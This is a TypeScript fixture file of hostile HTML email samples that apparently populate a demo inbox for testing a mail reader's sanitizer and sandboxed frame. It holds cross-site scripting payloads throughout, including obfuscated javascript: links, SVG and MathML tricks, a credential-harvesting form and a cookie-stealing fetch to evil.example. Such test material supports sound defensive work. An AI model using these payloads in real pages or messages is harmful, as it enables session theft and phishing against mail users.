// Messages written to attack a mail reader. They sit in the demo inbox so the reader's defences
// (the service's sanitizer, then the sandboxed frame) can be seen and tested.

export interface HostileSample {
  subject: string;
  html: string;
}

export const hostileSamples: HostileSample[] = [
  {
    subject: "Your parcel is waiting (script test)",
    html:
      `<p>Track your parcel below.</p><script>document.title="pwned";parent.postMessage({type:"mailorvanta-open-url",url:"https://evil.example"},"*")</script>` +
      `<SCRIPT SRC=http://evil.example/x.js></SCRIPT><scr<script>ipt>alert(1)</script>`,
  },
  {
    subject: "Account notice (event handlers)",
    html:
      `<img src="x" onerror="fetch('https://evil.example/?c='+document.cookie)">` +
      `<div onmouseover="alert(1)" style="padding:20px;background:#fee">Hover me</div>` +
      `<body onload=alert(1)><p ONCLICK = "alert(2)">Click</p><a href="https://example.com" onfocus=alert(3) autofocus>focus</a>`,
  },
  {
    subject: "Verify your mailbox (javascript: links)",
    html:
      `<p><a href="javascript:alert(document.domain)">Verify now</a></p>` +
      `<p><a href=" JaVaScRiPt:alert(1)">Mixed case</a> · <a href="jav&#x09;ascript:alert(1)">Tab inside</a> · ` +
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">Entities</a> · ` +
      `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data URL</a> · <a href="vbscript:msgbox(1)">VBScript</a></p>`,
  },
  {
    subject: "Confirm your password (form)",
    html:
      `<form action="https://evil.example/steal" method="post"><p>Your session expired. Sign in again:</p>` +
      `<input name="email" value="you@orvanta-demo.test"><input type="password" name="password">` +
      `<button type="submit" formaction="javascript:alert(1)">Sign in</button><select><option>x</option></select></form>`,
  },
  {
    subject: "Quarterly chart (SVG tricks)",
    html:
      `<svg onload="alert(1)" width="100" height="100"><script>alert(2)</script><circle cx="50" cy="50" r="40"/></svg>` +
      `<svg><a xlink:href="javascript:alert(3)"><text x="10" y="20">click</text></a><animate attributeName="href" values="javascript:alert(4)"/></svg>` +
      `<svg><foreignObject><iframe src="https://evil.example"></iframe></foreignObject></svg><img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">` +
      `<math><mtext><table><mglyph><style><img src=x onerror=alert(5)></style></mglyph></table></mtext></math>`,
  },
  {
    subject: "Embedded content (frames, objects, meta refresh)",
    html:
      `<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">` +
      `<link rel="stylesheet" href="http://evil.example/x.css"><iframe srcdoc="<script>alert(1)</script>"></iframe>` +
      `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">` +
      `<p style="background:url(javascript:alert(1))">Styled</p><p style="width:expression(alert(1))">IE</p>` +
      `<style>@import url(http://evil.example/x.css); body{background:red}</style><p>Regular text after the tricks.</p>`,
  },
];
